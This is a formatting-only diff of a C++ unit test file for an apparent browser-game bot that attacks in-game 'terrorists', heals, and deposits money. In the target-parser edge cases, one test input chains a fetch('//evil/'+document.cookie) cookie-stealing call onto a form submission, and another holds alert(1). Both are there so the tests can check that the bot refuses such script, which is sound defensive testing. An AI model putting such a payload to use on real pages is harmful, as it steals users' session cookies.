@@ -9,12 +9,16 @@ using namespace kv::test;
 
 TEST(InvasionStart, SetsOnlyTheChosenModeAndAlwaysLoadsTheInvasionPage)
 {
-    struct Case { int attackBox; bool regular, special, player; qint32 step; };
+    struct Case {
+        int attackBox;
+        bool regular, special, player;
+        qint32 step;
+    };
     const Case cases[] = {
         {0, true, false, false, 1},
         {1, false, true, false, 1},
         {2, false, false, true, 1},
-        {-1, false, false, false, 4},   // no selection: step left alone
+        {-1, false, false, false, 4}, // no selection: step left alone
     };
     for (const Case& c : cases) {
         Rig r;
@@ -55,7 +59,7 @@ TEST(RegularMode, FightsUntilDestroyedThenPicksTheNextTarget)
     EXPECT_EQ(r.m.AttackStep, 2);
     r.Page(TerroristList());
     EXPECT_EQ(r.m.AttackStep, 3);
-    EXPECT_EQ(r.m.AttackUrl, kInvasionUrl);   // the cut script is not kept as the URL
+    EXPECT_EQ(r.m.AttackUrl, kInvasionUrl); // the cut script is not kept as the URL
     r.Page(TerroristFightPage({}));
     r.Page(TerroristFightPage({}));
     // destroyed wins over health on the same page
@@ -63,19 +67,21 @@ TEST(RegularMode, FightsUntilDestroyedThenPicksTheNextTarget)
     EXPECT_EQ(r.m.AttackStep, 2);
     r.Page(TerroristList());
 
-    EXPECT_EQ(r.Navs(), (QStringList{kInvasionUrl, kInvasionUrl, kHitTerrorist, kAttackAgain, kAttackAgain,
-                                     kInvasionUrl, kHitTerrorist}));
-    EXPECT_EQ(r.Statuses(), (QStringList{
-                                "Переходим во вторжения...",
-                                "Выбираем террориста для атаки...",
-                                "Начинаем атаку террориста...",
-                                "Атакуем террориста...",
-                                "Атакуем террориста...",
-                                "Террорист уничтожен.",
-                                "Выбираем террориста для атаки...",
-                                "Начинаем атаку террориста...",
-                            }));
-    EXPECT_EQ(r.pause.count, 4);   // before each attack, never before a plain navigation
+    EXPECT_EQ(r.Navs(),
+              (QStringList{kInvasionUrl, kInvasionUrl, kHitTerrorist, kAttackAgain, kAttackAgain, kInvasionUrl,
+                           kHitTerrorist}));
+    EXPECT_EQ(r.Statuses(),
+              (QStringList{
+                  "Переходим во вторжения...",
+                  "Выбираем террориста для атаки...",
+                  "Начинаем атаку террориста...",
+                  "Атакуем террориста...",
+                  "Атакуем террориста...",
+                  "Террорист уничтожен.",
+                  "Выбираем террориста для атаки...",
+                  "Начинаем атаку террориста...",
+              }));
+    EXPECT_EQ(r.pause.count, 4); // before each attack, never before a plain navigation
     EXPECT_EQ(r.m.AttackStep, 3);
     EXPECT_EQ(r.m.AttackText, "document.getElementById('hit_terrorist_5').submit();");
 }
@@ -88,7 +94,7 @@ TEST(RegularMode, ChoosingPageEdgeCases)
         QStringList page;
         QStringList navs;
         qint32 step;
-        int statuses;   // how many status lines the page produced
+        int statuses; // how many status lines the page produced
     };
     const Case cases[] = {
         {"no <A> line: wait", BlankPage(), {}, 2, 1},
@@ -97,17 +103,32 @@ TEST(RegularMode, ChoosingPageEdgeCases)
         {"<A> is the last line", {"<DIV>x</DIV>", "<A>Бармалей</A>"}, {}, 2, 2},
         // Page text runs only as the game's plain form submission: anything
         // else is no target, and nothing runs.
-        {"script without closing", {"<A>Бармалей</A>", "", "<A onclick=document.getElementById('x').submit()>"},
-         {}, 2, 2},
-        {"no marker two below: the line's start would be cut", {"<A>Бармалей</A>", "", "<A onclick=\"alert(1);\">"},
-         {}, 2, 2},
+        {"script without closing",
+         {"<A>Бармалей</A>", "", "<A onclick=document.getElementById('x').submit()>"},
+         {},
+         2,
+         2},
+        {"no marker two below: the line's start would be cut",
+         {"<A>Бармалей</A>", "", "<A onclick=\"alert(1);\">"},
+         {},
+         2,
+         2},
         {"a script of a player's own after the call",
-         {"<A>Бармалей</A>", "", "<A onclick=\"document.getElementById('x').submit();fetch('//evil/'+document.cookie);\">"},
-         {}, 2, 2},
-        {"an id that is no plain name", {"<A>Бармалей</A>", "", "<A onclick=\"document.getElementById('x'+y).submit();\">"},
-         {}, 2, 2},
-        {"a dash in the id is the game's own", {"<A>Бармалей</A>", "", "<A onclick=\"document.getElementById('hit-5').submit();\">"},
-         {"javascript: document.getElementById('hit-5').submit();"}, 3, 2},
+         {"<A>Бармалей</A>", "",
+          "<A onclick=\"document.getElementById('x').submit();fetch('//evil/'+document.cookie);\">"},
+         {},
+         2,
+         2},
+        {"an id that is no plain name",
+         {"<A>Бармалей</A>", "", "<A onclick=\"document.getElementById('x'+y).submit();\">"},
+         {},
+         2,
+         2},
+        {"a dash in the id is the game's own",
+         {"<A>Бармалей</A>", "", "<A onclick=\"document.getElementById('hit-5').submit();\">"},
+         {"javascript: document.getElementById('hit-5').submit();"},
+         3,
+         2},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
@@ -138,7 +159,7 @@ TEST(SpecialMode, AttacksUntilHealthOrAmmunitionRunsOutAndIsNeverDestroyed)
     r.Page(BlankPage());
     r.Page(SpecialList());
     EXPECT_TRUE(r.m.SpecialEngaged);
-    r.Page(TerroristFightPage({.destroyed = true}));   // no such test here: attack again
+    r.Page(TerroristFightPage({.destroyed = true})); // no such test here: attack again
     r.Page(TerroristFightPage({.health = true}));
     EXPECT_EQ(r.m.AttackStep, 2);
     // Engaged before: an invasion page without a special terrorist is judged
@@ -148,15 +169,16 @@ TEST(SpecialMode, AttacksUntilHealthOrAmmunitionRunsOutAndIsNeverDestroyed)
     EXPECT_TRUE(r.m.SpecialMode);
 
     EXPECT_EQ(r.Navs(), (QStringList{kInvasionUrl, kInvasionUrl, kHitSpecial, kAttackAgain, kHealUrl, kAttackAgain}));
-    EXPECT_EQ(r.Statuses(), (QStringList{
-                                "Переходим во вторжения...",
-                                "Проверяем наличие специального террориста...",
-                                "Начинаем атаку специального террориста...",
-                                "Атакуем специального террориста...",
-                                "Закончилось здоровье, восстанавливаем.",
-                                "Проверяем наличие специального террориста...",
-                                "Атакуем специального террориста...",
-                            }));
+    EXPECT_EQ(r.Statuses(),
+              (QStringList{
+                  "Переходим во вторжения...",
+                  "Проверяем наличие специального террориста...",
+                  "Начинаем атаку специального террориста...",
+                  "Атакуем специального террориста...",
+                  "Закончилось здоровье, восстанавливаем.",
+                  "Проверяем наличие специального террориста...",
+                  "Атакуем специального террориста...",
+              }));
     EXPECT_EQ(r.m.AttackUrl, kHealUrl);
 }
 
@@ -178,7 +200,12 @@ TEST(SpecialMode, EndsSilentlyWhenTheFirstCheckFindsNoSpecialTerrorist)
 
 TEST(Healing, EveryModeRestoresHealthAndGoesOnFromItsOwnStep)
 {
-    struct Case { const char* name; void (Rig::*engage)(); QStringList page; qint32 next; };
+    struct Case {
+        const char* name;
+        void (Rig::*engage)();
+        QStringList page;
+        qint32 next;
+    };
     const Case cases[] = {
         {"regular", &Rig::EngageRegular, TerroristFightPage({.health = true, .ammo = true}), 2},
         {"special", &Rig::EngageSpecial, TerroristFightPage({.health = true, .ammo = true}), 2},
@@ -200,7 +227,12 @@ TEST(Healing, EveryModeRestoresHealthAndGoesOnFromItsOwnStep)
 
 TEST(AmmunitionPause, ClearsOnlyItsModeThenDepositsOnTheStoragePage)
 {
-    struct Case { const char* name; void (Rig::*engage)(); QStringList page; qint32 step; };
+    struct Case {
+        const char* name;
+        void (Rig::*engage)();
+        QStringList page;
+        qint32 step;
+    };
     const Case cases[] = {
         {"regular", &Rig::EngageRegular, TerroristFightPage({.ammo = true}), 3},
         {"special", &Rig::EngageSpecial, TerroristFightPage({.ammo = true}), 3},
@@ -210,7 +242,7 @@ TEST(AmmunitionPause, ClearsOnlyItsModeThenDepositsOnTheStoragePage)
         SCOPED_TRACE(c.name);
         Rig r;
         (r.*c.engage)();
-        r.settings.PauseBox = 0;   // the status names the run's pause
+        r.settings.PauseBox = 0; // the status names the run's pause
         r.Page(c.page);
         EXPECT_FALSE(r.m.RegularMode || r.m.SpecialMode || r.m.PlayerMode);
         EXPECT_FALSE(r.m.SpecialEngaged);
@@ -221,18 +253,25 @@ TEST(AmmunitionPause, ClearsOnlyItsModeThenDepositsOnTheStoragePage)
 
         r.Page({"<DIV class=storage>Хранилище</DIV>", "<FORM id=money_to_deposit method=post></FORM>"});
         EXPECT_FALSE(r.m.DepositPending);
-        r.Page(BlankPage());   // after the deposit nothing handles a page
+        r.Page(BlankPage()); // after the deposit nothing handles a page
 
         EXPECT_EQ(r.Navs(), (QStringList{kStorageUrl, kDeposit}));
-        EXPECT_EQ(r.Statuses(), (QStringList{"Закончились боеприпасы. Атака возобновится через 10 минут.",
-                                             "Складываем деньги в хранилище..."}));
+        EXPECT_EQ(r.Statuses(),
+                  (QStringList{"Закончились боеприпасы. Атака возобновится через 10 минут.",
+                               "Складываем деньги в хранилище..."}));
         EXPECT_EQ(r.pause.count, 1);
     }
 }
 
 TEST(AmmunitionPause, ThePauseTimerResumesTheRunsModeFromTheList)
 {
-    struct Case { const char* name; void (Rig::*engage)(); QStringList page; int mode; QString next; };
+    struct Case {
+        const char* name;
+        void (Rig::*engage)();
+        QStringList page;
+        int mode;
+        QString next;
+    };
     const Case cases[] = {
         {"regular", &Rig::EngageRegular, TerroristFightPage({.ammo = true}), 0, kInvasionUrl},
         {"special", &Rig::EngageSpecial, TerroristFightPage({.ammo = true}), 1, kInvasionUrl},
@@ -243,7 +282,7 @@ TEST(AmmunitionPause, ThePauseTimerResumesTheRunsModeFromTheList)
         Rig r;
         (r.*c.engage)();
         r.Page(c.page);
-        r.Page(BlankPage());   // the deposit
+        r.Page(BlankPage()); // the deposit
         r.Forget();
 
         r.Fire(TimerId::Pause);
@@ -278,9 +317,9 @@ TEST(TwoModes, BlocksActInOrderEachAsFarAsTheOneBeforeContinues)
     // No "<A>" line: regular waits and special gets the page.
     r.Page(SpecialList());
     EXPECT_EQ(r.Navs(), QStringList{kHitSpecial});
-    EXPECT_EQ(r.Statuses(), (QStringList{"Выбираем террориста для атаки...",
-                                         "Проверяем наличие специального террориста...",
-                                         "Начинаем атаку специального террориста..."}));
+    EXPECT_EQ(r.Statuses(),
+              (QStringList{"Выбираем террориста для атаки...", "Проверяем наличие специального террориста...",
+                           "Начинаем атаку специального террориста..."}));
     r.Forget();
 
     // Both attack again on one fight page.
